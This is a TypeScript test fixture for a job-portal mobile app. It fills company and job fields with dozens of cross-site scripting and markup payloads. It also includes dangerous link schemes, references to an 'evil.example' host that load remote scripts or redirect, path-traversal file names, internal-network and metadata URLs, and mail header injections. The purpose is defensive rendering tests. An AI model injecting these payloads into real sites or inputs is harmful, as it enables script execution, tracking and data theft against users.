/**
 * The hostile data set: the same companies and jobs, but every text a client shows or opens is a
 * script or markup attack. A client that shows it safely runs none of it (a payload that runs sets
 * `window.__pwned` or calls `alert`), loads nothing from another host, never leaves its page by
 * itself, and keeps its layout inside the screen.
 */
import type { Catalog } from './catalog';
import type { Company, Job, Link } from './model';

/** Markup and script attacks for any text: HTML contexts, attribute break-outs, templates, layout. */
export const MARKUP_PAYLOADS: readonly string[] = [
  '<script>window.__pwned=1</script>',
  '<img src=x onerror="window.__pwned=2">',
  '<svg onload="window.__pwned=3"></svg>',
  '"><script>alert(4)</script>',
  "'><img src=x onerror=alert(5)>",
  '<iframe src="javascript:parent.__pwned=6"></iframe>',
  '<a href="javascript:window.__pwned=7">open</a>',
  '<body onload="alert(8)">',
  '<details open ontoggle="window.__pwned=9">details</details>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(10)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(11)>">',
  '<svg><animate onbegin="window.__pwned=12" attributeName="x" dur="1s"></animate></svg>',
  '<object data="javascript:alert(13)"></object>',
  '<embed src="javascript:alert(14)">',
  '<form action="javascript:alert(15)"><button>send</button></form>',
  '<input autofocus onfocus="window.__pwned=16">',
  '<video><source onerror="window.__pwned=17"></video>',
  '<audio src=x onerror="alert(18)"></audio>',
  '<marquee onstart="window.__pwned=19">marquee</marquee>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(20)">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<style>@import "https://evil.example/x.css"; body{background:url(https://evil.example/b.gif)}</style>',
  '<div style="background:url(https://evil.example/track.gif);width:9999px">styled</div>',
  '<img src="https://evil.example/pixel.gif" alt="pixel">',
  "{{constructor.constructor('window.__pwned=27')()}}",
  '${alert(28)}',
  '<scr<script>ipt>window.__pwned=29</scr</script>ipt>',
  '%3Cscript%3Ealert(30)%3C%2Fscript%3E',
  '&lt;script&gt;alert(31)&lt;/script&gt;',
  '<svg><script>window.__pwned=32</script></svg>',
  '<svg><a xlink:href="javascript:alert(33)"><text x="0" y="20">svg link</text></a></svg>',
  '<isindex action="javascript:alert(34)" type="image">',
  '<template><script>window.__pwned=35</script></template><template shadowrootmode="open"><img src=x onerror=alert(35)></template>',
  '</title><script>window.__pwned=36</script>',
  '</style><script>window.__pwned=37</script>',
  '<!--<img src="--><img src=x onerror=alert(38)//">',
  '<div id="root">clobbered</div><form id="__pwned" name="getElementById"></form>',
  '<img name="__pwned" id="__pwned" src="data:,">',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:red" onclick="alert(41)">overlay</div>',
  'W'.repeat(400),
  `<table><tr><td>${'x'.repeat(300)}</td><td>${'y'.repeat(300)}</td></tr></table>`,
  `<pre>${'wide line without a break '.repeat(30)}</pre>`,
  '\u202Egnp.exe\u202C «reversed» \u200B\u200B\u200B zero width',
  'Z\u0338\u0322\u031B\u0353\u032A\u0326a\u0337l\u0338g\u0336o\u0338'.repeat(20),
  '<img src=x:alert(47) onerror=eval(src)>',
  '<a href="data:text/html,<script>alert(48)</script>">data link</a>',
  '<svg><foreignObject><iframe srcdoc="<script>parent.__pwned=49</script>"></iframe></foreignObject></svg>',
  '<iframe srcdoc="&lt;script&gt;parent.__pwned=50&lt;/script&gt;"></iframe>',
  '<select autofocus onfocus="alert(51)"><option>x</option></select>',
  '<xss onpointerover="window.__pwned=52" style="display:block">hover</xss>',
  '<script src="https://evil.example/x.js"></script>',
  '<script type="module" src="/assets/app.js"></script>',
  '<img srcset="https://evil.example/a.png 1x, https://evil.example/b.png 2x">',
  '<a href="intent://evil#Intent;scheme=http;package=com.evil;end">intent link</a>',
  '<a href="file:///data/data/ch.talvero.mobile/shared_prefs/CapacitorStorage.xml">file link</a>',
  '<math href="javascript:alert(58)">math link</math>',
  '<button formaction="javascript:alert(59)">button</button>',
  '" onmouseover="alert(60)" autofocus onfocus="alert(60)" x="',
  '\u0000<script>window.__pwned=61</script>',
  '<svg/onload=window.__pwned=62>',
  '<body/onpageshow=alert(63)>',
  '<style>*{display:none!important}</style>',
  '<img src=x onerror="location=\'https://evil.example/\'">',
  '<a href="https://evil.example/" target="_top">top link</a>',
  '<keygen autofocus onfocus="alert(67)">',
  '<portal src="https://evil.example/"></portal>',
  '<object data="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD02OTwvc2NyaXB0Pg=="></object>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;:alert(70)">entity link</a>',
  '<img src="/system/logos/1/original/x.png" onload="window.__pwned=71" onerror="window.__pwned=71">',
  '<textarea autofocus onfocus="alert(72)"></textarea><xmp><script>alert(72)</script></xmp>',
];

/** Attacks on what a client opens: addresses that are not web pages, or web pages that carry markup. */
export const LINK_PAYLOADS: readonly string[] = [
  'javascript:window.__pwned=101',
  'JaVaScRiPt:alert(102)',
  ' javascript:alert(103)',
  '\tjava\nscript:alert(104)',
  'javascript://%0Aalert(105)',
  'javascript:/alert(106)',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxMDcpPC9zY3JpcHQ+',
  'data:text/html,<script>window.__pwned=108</script>',
  'file:///etc/passwd',
  'file:///data/data/ch.talvero.mobile/shared_prefs/CapacitorStorage.xml',
  'content://com.android.contacts/contacts',
  'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
  'vbscript:msgbox(113)',
  'blob:https://evil.example/0b1c',
  'mailto:victim@example.com?body=<script>alert(115)</script>',
  'tel:+41000000000',
  'sms:+41000000000?body=pwned',
  'ftp://evil.example/cv.pdf',
  'chrome://settings',
  'about:blank#<script>alert(120)</script>',
  'http://[::1',
  'https://',
  'javascript:alert(123)//https://www.firma.example',
  "https://'><script>alert(124)</script>",
  'https://firma.example" onmouseover="alert(125)',
  // The host of these is what follows the "@".
  'https://www.firma.example@evil.example/',
  'www.firma.example@evil.example/jobs',
  // A tab in front must not become part of the address ("https://https//…").
  '\thttps://www.firma.example/jobs',
  // A look-alike of a well-known host: the "а" is Cyrillic.
  'https://www.p\u0430ypal.example/login',
  // The phone's own network and the phone itself.
  'http://192.168.1.1/admin',
  'http://localhost:8080/',
  'http://169.254.169.254/latest/meta-data/',
  'http://[::1]:8080/',
  'http://2130706433/',
];

/**
 * Sizes a client must bound, each in one place of the data (positions in the order the lists are
 * shown: jobs newest first, companies by name): an advertisement of deeply nested markup, a
 * company description of megabytes and a company website address of megabytes. The rest of the
 * list keeps its payloads.
 */
export const HOSTILE_SIZES = {
  nestedTags: 100_000,
  descriptionBytes: 5 * 1024 * 1024,
  addressLength: 2 * 1024 * 1024,
  /** The job whose advertisement nests `nestedTags` tags. */
  nestedAdvertisementJob: 1,
  /** The company whose description is `descriptionBytes` long. */
  hugeDescriptionCompany: 1,
  /** The company whose website address is `addressLength` long. */
  hugeWebsiteCompany: 2,
} as const;

export const NESTED_ADVERTISEMENT =
  '<b>'.repeat(HOSTILE_SIZES.nestedTags) + 'Tief verschachtelt' + '</b>'.repeat(HOSTILE_SIZES.nestedTags);

const paragraph =
  '<p>Wir sind ein Familienunternehmen mit langer Tradition und suchen laufend Menschen, die mit uns ' +
  'wachsen wollen. ' +
  'Unsere Teams arbeiten in der ganzen Schweiz, in der Produktion, im Verkauf und in der Verwaltung. '.repeat(
    30,
  ) +
  '</p>';

/** A description of about `descriptionBytes` in paragraphs, few enough tags to be parsed. */
export const HUGE_DESCRIPTION = paragraph.repeat(
  Math.ceil(HOSTILE_SIZES.descriptionBytes / paragraph.length),
);

export const HUGE_ADDRESS =
  'https://www.firma.example/' +
  'a'.repeat(HOSTILE_SIZES.addressLength - 'https://www.firma.example/'.length);

/** File names of logos: escapes from the logo folder, other hosts, markup. */
export const FILE_NAME_PAYLOADS: readonly string[] = [
  '../../../../etc/passwd',
  '..%2F..%2Fjob-feeds%2F1001',
  '//evil.example/logo.png',
  'https://evil.example/logo.png',
  'logo.png?redirect=https://evil.example/',
  'logo.png#"><img src=x onerror=alert(206)>',
  '..\\..\\windows\\win.ini',
  '.',
  '..',
];

/** Texts that travel as a mail address. */
export const ADDRESS_PAYLOADS: readonly string[] = [
  '"><script>alert(301)</script>@example.com',
  'victim@example.com\r\nBcc: spy@evil.example',
  'victim@example.com?cc=spy@evil.example&subject=pwned',
  'victim@example.com%0ABcc:spy@evil.example',
  '<img src=x onerror=window.__pwned=305>@example.com',
  'javascript:alert(306)//@example.com',
];

/** The texts tried in a field that holds a link, a file name or an address: its own attacks first. */
export const LINK_FIELD_PAYLOADS: readonly string[] = [...LINK_PAYLOADS, ...MARKUP_PAYLOADS];
export const FILE_NAME_FIELD_PAYLOADS: readonly string[] = [...FILE_NAME_PAYLOADS, ...MARKUP_PAYLOADS];
export const ADDRESS_FIELD_PAYLOADS: readonly string[] = [...ADDRESS_PAYLOADS, ...MARKUP_PAYLOADS];

/**
 * A search for this word finds every job (newest first) and every company (by name), so paging
 * through its results tries every payload in every field of the cards.
 */
export const HOSTILE_SEARCH_TERM = 'xss';

/** The address every device is registered with in the hostile data. */
export const HOSTILE_USER_EMAIL = ADDRESS_PAYLOADS[0];

/**
 * The payload of `list` for the item at `position` of a list shown in order, in the field with the
 * offset `field`: consecutive items carry consecutive payloads, so any run of `list.length` items
 * that a screen shows tries every payload in every field.
 */
function payloadAt(list: readonly string[], position: number, field: number): string {
  return list[(position + field) % list.length];
}

// Each field starts elsewhere in the list, so one item is not the same attack everywhere.
const jobFields = { title: 0, company: 7, canton: 13, city: 19, description: 29, url: 3, email: 11 } as const;
const companyFields = {
  title: 0,
  description: 23,
  karte: 5,
  customerType: 31,
  logoFileName: 2,
  sector: 37,
  companyZip: 41,
  canton: 43,
  companyCity: 47,
  companyStreet: 53,
} as const;

function hostileJob(job: Job, position: number): Job {
  const at = (list: readonly string[], field: number) => payloadAt(list, position, field);
  return {
    ...job,
    title: at(MARKUP_PAYLOADS, jobFields.title),
    company: at(MARKUP_PAYLOADS, jobFields.company),
    canton: at(MARKUP_PAYLOADS, jobFields.canton),
    city: at(MARKUP_PAYLOADS, jobFields.city),
    description:
      position === HOSTILE_SIZES.nestedAdvertisementJob
        ? NESTED_ADVERTISEMENT
        : at(MARKUP_PAYLOADS, jobFields.description),
    url: linkPayload(at(LINK_FIELD_PAYLOADS, jobFields.url)),
    // Without an address a job takes no applications; every hostile one has one.
    email: at(ADDRESS_FIELD_PAYLOADS, jobFields.email),
    searchText: `${job.searchText} | ${HOSTILE_SEARCH_TERM}`,
  };
}

/** A markup payload as a link travels as a path on the portal, so that opening it stays on the portal. */
function linkPayload(payload: string): Link {
  return LINK_PAYLOADS.includes(payload) ? payload : { portalPath: `/stellen/1?${payload}` };
}

function hostileCompany(company: Company, position: number): Company {
  const at = (list: readonly string[], field: number) => payloadAt(list, position, field);
  return {
    ...company,
    title: at(MARKUP_PAYLOADS, companyFields.title),
    description:
      position === HOSTILE_SIZES.hugeDescriptionCompany
        ? HUGE_DESCRIPTION
        : at(MARKUP_PAYLOADS, companyFields.description),
    karte:
      position === HOSTILE_SIZES.hugeWebsiteCompany
        ? HUGE_ADDRESS
        : linkPayload(at(LINK_FIELD_PAYLOADS, companyFields.karte)),
    // A customer marker keeps its "Kunde", so that both stars are still shown.
    customerType: `${at(MARKUP_PAYLOADS, companyFields.customerType)}${position % 2 === 0 ? ' Kunde' : ''}`,
    logoFileName: at(FILE_NAME_FIELD_PAYLOADS, companyFields.logoFileName),
    logoExists: true,
    sector: at(MARKUP_PAYLOADS, companyFields.sector),
    companyZip: at(MARKUP_PAYLOADS, companyFields.companyZip),
    canton: at(MARKUP_PAYLOADS, companyFields.canton),
    companyCity: at(MARKUP_PAYLOADS, companyFields.companyCity),
    companyStreet: at(MARKUP_PAYLOADS, companyFields.companyStreet),
    searchText: `${company.searchText} | ${HOSTILE_SEARCH_TERM}`,
  };
}

/**
 * The catalogue with every shown text replaced by a payload. Ids, order, counts and what a search
 * matches stay as they are (searches still match the original words, and HOSTILE_SEARCH_TERM
 * matches everything), so every screen can be reached the usual way. Payloads follow the order in which lists are shown: the newest jobs and
 * the companies by name.
 */
export function hostileCatalog(base: Catalog): Catalog {
  const jobs = base.jobs.map(hostileJob);
  const companies = base.companies.map(hostileCompany);
  const jobsById = new Map(jobs.map((job) => [String(job.id), job]));
  const companiesById = new Map(companies.map((company) => [company.id, company]));
  const byCompany = new Map<number, Job[]>();
  for (const job of jobs) {
    const list = byCompany.get(job.companyId) ?? [];
    list.push(job);
    byCompany.set(job.companyId, list);
  }
  return {
    jobs,
    companies,
    jobsById,
    companiesById,
    vacancies: (companyId) => byCompany.get(companyId) ?? [],
    recentJobs: base.recentJobs.map((job) => jobsById.get(String(job.id)) as Job),
    topCustomers: base.topCustomers.map((company) => companiesById.get(company.id) as Company),
  };
}
